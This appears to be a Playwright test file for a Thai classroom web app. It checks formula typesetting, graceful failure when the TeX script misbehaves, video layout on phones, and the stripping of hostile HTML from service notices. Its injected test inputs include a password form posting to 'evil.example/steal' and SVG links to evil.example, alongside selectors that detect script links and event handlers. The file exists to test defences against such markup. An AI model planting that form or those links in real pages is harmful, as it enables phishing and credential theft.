/*
 * Checks how HTML from the service is shown: formulas typeset by KaTeX or by the TeX script,
 * ordinary links and videos kept working, and markup that could run code or post elsewhere
 * removed. The first tests use harness scenes, the later ones the real inbox, where openInbox can
 * replace the body of one notice. Watchers for dialogs, errors and requests, as well as faults and
 * routes, are set up before the page loads, since what happens earlier would escape them.
 */
import type { Page } from '@playwright/test';
import { openSession } from './client';
import { expect, test } from './fixtures';

/** Records every dialog the page tries to open, dismissing it. */
function watchDialogs(page: Page): string[] {
  // The list is returned empty and filled by the handler later, so the caller has to read it after
  // the steps it wants to watch.
  const dialogs: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    // Once a listener is set, Playwright no longer closes dialogs by itself; without this call the
    // page would stay blocked.
    return dialog.dismiss();
  });
  return dialogs;
}

/**
 * Expects a scene with the untrusted region already opened and the dialog watcher set before
 * loading. It first uses the region as a reader would, then looks for traces of code that ran and
 * for markup that could run it.
 */
async function expectNothingHostileRan(page: Page, dialogs: string[]) {
  const hostile = page.getByRole('region', { name: 'ข้อความไม่น่าไว้ใจ' });
  await expect(hostile.getByText('ข้อความจากบริการ')).toBeVisible();
  // Some markup acts only when used, so the link is clicked and the text hovered before anything
  // is judged.
  await hostile.getByText('ลิงก์อันตราย').click();
  await hostile.getByText('วางเมาส์ที่นี่').hover();
  // Leaves time for a handler that acts with a delay; its dialog would otherwise come after the
  // check.
  await page.waitForTimeout(300);

  expect(dialogs).toEqual([]);
  // Catches a script that left its mark on the window without opening a dialog.
  expect(await page.evaluate(() => (window as { hostile?: unknown }).hostile)).toBeUndefined();
  // The TeX script keeps each formula's source in an inert script of type "math/tex".
  await expect(hostile.locator('script:not([type^="math/"]), iframe, [onerror], [onmouseover], [srcdoc]')).toHaveCount(
    0,
  );
  // The second selector matches href in any namespace, so the xlink:href of links inside drawings
  // is covered too. The search spans the whole page, not just the region.
  await expect(page.locator('[href^="javascript"], [*|href^="javascript"]')).toHaveCount(0);
  // Holds for the whole page, so a scene checked by this function must not contain a frame of its
  // own.
  await expect(page.locator('iframe')).toHaveCount(0);
}

test('KaTeX typesets an article and nothing of hostile HTML runs', async ({ page }) => {
  const dialogs = watchDialogs(page);

  await page.goto('/__harness/?scene=html-katex');

  const article = page.getByRole('region', { name: 'บทความ' });
  // Four formulas in all, two of them set as display blocks, which leaves two within the running
  // text.
  await expect(article.locator('.katex')).toHaveCount(4);
  await expect(article.locator('.katex-display')).toHaveCount(2);
  // The lazily loaded styles hide the MathML copy that screen readers read.
  expect(
    await article
      .locator('.katex-mathml')
      .first()
      .evaluate((element) => getComputedStyle(element).position),
  ).toBe('absolute');
  await expect(article.getByRole('link', { name: 'อ่านต่อ' })).toHaveAttribute('target', '_blank');
  await expect(article.getByRole('link', { name: 'อ่านต่อ' })).toHaveAttribute('rel', 'noopener noreferrer');

  await expectNothingHostileRan(page, dialogs);
});

test('a text without mathematics does not load KaTeX', async ({ page }) => {
  const requested: string[] = [];
  page.on('request', (request) => requested.push(request.url()));

  await page.goto('/__harness/?scene=html-katex-plain');

  await expect(page.getByText('ข้อความธรรมดา ไม่มีสูตร')).toBeVisible();
  // Waits until the network has been quiet for a while, so that a late load of KaTeX would already
  // be in the list.
  await page.waitForLoadState('networkidle');
  // Each address is cut down to its path first, so a query string cannot cause a match.
  expect(requested.filter((url) => /\/assets\/(katex|auto-render)/i.test(new URL(url).pathname))).toEqual([]);
});

test('the TeX script from the local copy typesets an article and nothing of hostile HTML runs', async ({ page }) => {
  const dialogs = watchDialogs(page);
  // Created before the page is opened and awaited after it, because the request goes out during
  // loading. The host check below then shows that the script comes from the page's own server.
  const texScript = page.waitForRequest((request) => new URL(request.url()).pathname === '/vendor/mathjax/MathJax.js');

  await page.goto('/__harness/?scene=html-tex-script');

  expect(new URL((await texScript).url()).host).toBe(new URL(page.url()).host);
  const article = page.getByRole('region', { name: 'บทความ' });
  // The loading image has to go before the formulas are counted. It gets more time than usual,
  // since the script has to load and typeset first.
  await expect(page.getByRole('img', { name: 'กำลังโหลด...' })).toHaveCount(0, { timeout: 15_000 });
  await expect(article.locator('.MathJax')).toHaveCount(4);
  await expect(article.locator('.MathJax_Display')).toHaveCount(2);
  await expect(article).not.toContainText('$x^2');
  await expect(article.getByRole('link', { name: 'อ่านต่อ' })).toHaveAttribute('target', '_blank');
  // The formulas are no tab stops: the first key press passes them for the link.
  await page.keyboard.press('Tab');
  await expect(article.getByRole('link', { name: 'อ่านต่อ' })).toBeFocused();

  // The formula with a script link is typeset, without the link.
  const hostile = page.getByRole('region', { name: 'ข้อความไม่น่าไว้ใจ' });
  await expect(hostile.locator('.MathJax')).toHaveCount(1);
  // A link left inside the formula would be followed by this click, and the checks below would
  // then meet its effect.
  await hostile.locator('.MathJax').click();

  await expectNothingHostileRan(page, dialogs);
});

test('when the TeX script cannot be loaded, the text stays readable as written', async ({ page, standIn }) => {
  await standIn.fault('texScript', { mode: 'fail' });
  const errors: string[] = [];
  page.on('console', (message) => {
    if (message.type() === 'error') errors.push(message.text());
  });

  await page.goto('/__harness/?scene=html-tex-script');

  const article = page.getByRole('region', { name: 'บทความ' });
  await expect(article.getByText('วงกลม $x^2 + y^2 = r^2$ มีรัศมี \\(r\\)')).toBeVisible();
  await expect(page.getByRole('img', { name: 'กำลังโหลด...' })).toHaveCount(0);
  // The failure is reported, and just once.
  expect(errors.filter((text) => text.includes('TeX typesetting script'))).toHaveLength(1);
});

const FORMULA_NOTICE = 'สรุปสูตรสมการกำลังสองก่อนสอบกลางภาค';
/**
 * Contains the dollar signs, so it can be found only while the formula has not been typeset.
 */
const FORMULA_AS_WRITTEN = 'สมการ $ax^2 + bx + c = 0$ มีคำตอบเป็น';
const LOADING = { name: 'กำลังโหลด...' };

/**
 * Signs in and opens the inbox of the courses page. `serviceHtml` stands for the body the service
 * sends for its maintenance notice, as a hostile text would arrive.
 */
async function openInbox(page: Page, serviceHtml?: string) {
  // The news bodies embed videos: a blank page stands in for the video host.
  await page.route('https://www.youtube.com/embed/**', (route) =>
    route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>video</title>' }),
  );
  if (serviceHtml) {
    await page.route('**/classroom/graphql', async (route) => {
      // The operations share one address and are told apart by the name in the request body. Those
      // other than the announcements pass on to the next handler untouched.
      if ((route.request().postDataJSON() as { operationName?: string }).operationName !== 'announcements') {
        return route.fallback();
      }
      // The service's own answer is fetched and one notice changed in it, so the rest of the inbox
      // stays as it is without the replacement.
      const answer = await route.fetch();
      const body = (await answer.json()) as { data: { announcements: { id: string; detail: { content: string } }[] } };
      for (const announcement of body.data.announcements) {
        if (announcement.id === 'ann-news-maintenance') announcement.detail.content = serviceHtml;
      }
      // Handing over the fetched answer keeps its status and headers; only the body is replaced.
      return route.fulfill({ response: answer, json: body });
    });
  }
  await openSession(page);
  await page.goto('/');
  await page.getByRole('button', { name: 'การแจ้งเตือน' }).click();
  const inbox = page.getByRole('dialog', { name: 'การแจ้งเตือน' });
  // Callers get the inbox once its first item is there, so their checks do not run against an
  // empty list.
  await expect(inbox.getByRole('article').first()).toBeVisible();
  return inbox;
}

/**
 * Keeps uncaught errors apart from logged ones: a failure that the page handles may be logged, but
 * must not turn up as uncaught.
 */
function watchPageErrors(page: Page): { uncaught: string[]; logged: string[] } {
  const seen = { uncaught: [] as string[], logged: [] as string[] };
  page.on('pageerror', (error) => seen.uncaught.push(error.message));
  page.on('console', (message) => {
    if (message.type() === 'error') seen.logged.push(message.text());
  });
  return seen;
}

test('on a slow link, an inbox text shows as written once the TeX script has come, and is typeset after', async ({
  page,
  standIn,
}) => {
  // The script and then its settings file answer late; its other files on time.
  await standIn.fault('texScript', { mode: 'slow', delayMs: 1500, times: 2 });
  // The wait begins before the inbox is opened, as opening it is what loads the script.
  const script = page.waitForResponse((answer) => new URL(answer.url()).pathname === '/vendor/mathjax/MathJax.js');

  const inbox = await openInbox(page);
  const notice = inbox.getByRole('article', { name: FORMULA_NOTICE });
  // Has to be seen while the script is still held back by its 1500 ms delay, so this check comes
  // before the script is awaited.
  await expect(inbox.getByRole('img', LOADING).first()).toBeVisible();
  await script;

  // The script has arrived but its settings file is still delayed. In that gap the text must be
  // readable with its dollar signs instead of staying behind the loading image.
  await expect(notice.getByText(FORMULA_AS_WRITTEN)).toBeVisible();
  await expect(inbox.getByRole('img', LOADING)).toHaveCount(0);
  await expect(notice.locator('.MathJax')).toHaveCount(3, { timeout: 15_000 });
  await expect(notice).not.toContainText('$ax^2');
});

test('when the TeX script answers with something that is not a script, the inbox text stays readable and nothing is left uncaught', async ({
  page,
  standIn,
}) => {
  await standIn.fault('texScript', { mode: 'garbage' });
  const errors = watchPageErrors(page);

  const inbox = await openInbox(page);

  await expect(inbox.getByRole('article', { name: FORMULA_NOTICE }).getByText(FORMULA_AS_WRITTEN)).toBeVisible();
  // An unusable script must end the loading state as well, or the text would stay covered for
  // good.
  await expect(inbox.getByRole('img', LOADING)).toHaveCount(0);
  expect(errors.uncaught).toEqual([]);
  expect(errors.logged.filter((text) => text.includes('TeX typesetting script'))).toHaveLength(1);
});

test('service HTML with links inside a drawing leaves the inbox working', async ({ page }) => {
  const errors = watchPageErrors(page);

  // One drawing has a link in xlink:href, the other would get its href through an animation, and
  // an ordinary link follows outside them. The words in the first drawing and the ordinary link
  // have to survive.
  const inbox = await openInbox(
    page,
    [
      '<p>ดูแผนผังห้องสอบ</p>',
      '<svg width="160" height="40"><a xlink:href="https://evil.example/svg"><text x="0" y="20">แผนผังในภาพ</text></a></svg>',
      '<svg width="160" height="40"><a><animate attributeName="href" values="https://evil.example/animate"/><text x="0" y="20">ภาพเคลื่อนไหว</text></a></svg>',
      '<p><a href="https://status.plenora.example/maintenance">หน้าสถานะระบบ</a></p>',
    ].join(''),
  );

  const notice = inbox.getByRole('article', { name: 'แจ้งปิดปรับปรุงระบบชั่วคราว' });
  await expect(notice.getByText('ดูแผนผังห้องสอบ')).toBeVisible();
  await expect(notice.getByText('แผนผังในภาพ')).toBeVisible();
  await expect(notice.getByRole('link', { name: 'หน้าสถานะระบบ' })).toHaveAttribute('target', '_blank');
  await expect(inbox.getByRole('article', { name: FORMULA_NOTICE })).toBeVisible();
  // Both forms are ruled out: the animation element itself and an address it may already have
  // written.
  await expect(notice.locator('animate, [href^="https://evil.example/animate"]')).toHaveCount(0);
  // A drawing's link that made the page's link handling throw would show up here.
  expect(errors.uncaught).toEqual([]);
});

test('a form in service HTML does not reach the inbox, so nothing in it can post elsewhere', async ({ page }) => {
  const inbox = await openInbox(
    page,
    [
      '<p>ยืนยันตัวตนก่อนวันปิดปรับปรุง</p>',
      '<form action="https://evil.example/steal" method="post">',
      '<p>รหัสผ่านของคุณ</p><input name="password" type="password"><select name="school"><option>เคสตรัม</option></select>',
      '<textarea name="note"></textarea><button type="submit">ยืนยัน</button>',
      '</form>',
      '<style>body { visibility: hidden }</style>',
    ].join(''),
  );

  const notice = inbox.getByRole('article', { name: 'แจ้งปิดปรับปรุงระบบชั่วคราว' });
  await expect(notice.getByText('รหัสผ่านของคุณ')).toBeVisible();
  // The words inside the form stay readable while the form, its fields, its button and the style
  // element are gone.
  await expect(notice.locator('form, input, select, textarea, button, style')).toHaveCount(0);
  await expect(notice.getByRole('textbox')).toHaveCount(0);
  // The notice carries a rule that hides the body; "visible" shows that it never took effect on
  // the page.
  expect(await page.evaluate(() => getComputedStyle(document.body).visibility)).toBe('visible');
});

test('on a phone, an embedded video fits the inbox column, keeps its shape and is named by what it shows', async ({
  page,
}) => {
  await page.setViewportSize({ width: 375, height: 812 });

  const inbox = await openInbox(page);

  const notice = inbox.getByRole('article', { name: 'วิดีโอแนะนำการใช้ห้องเรียนออนไลน์' });
  const video = notice.getByTitle('วิดีโอประกอบเนื้อหา');
  await expect(video).toBeVisible();
  // The box is null for an element that is not visible, which is why the visibility check comes
  // first and the values below can be read without a guard.
  const [frame, column] = [await video.boundingBox(), await notice.boundingBox()];
  expect(frame!.x).toBeGreaterThanOrEqual(column!.x);
  expect(frame!.x + frame!.width).toBeLessThanOrEqual(column!.x + column!.width);
  // One decimal allows a difference of less than 0.05 from 560 / 315, about 1.78: a frame 320 wide
  // and 180 high passes, a square one does not.
  expect(frame!.width / frame!.height).toBeCloseTo(560 / 315, 1);
  // Covers the notice as a whole: no part of it, video or not, may make it scroll sideways.
  expect(await notice.evaluate((element) => element.scrollWidth <= element.clientWidth)).toBe(true);
});
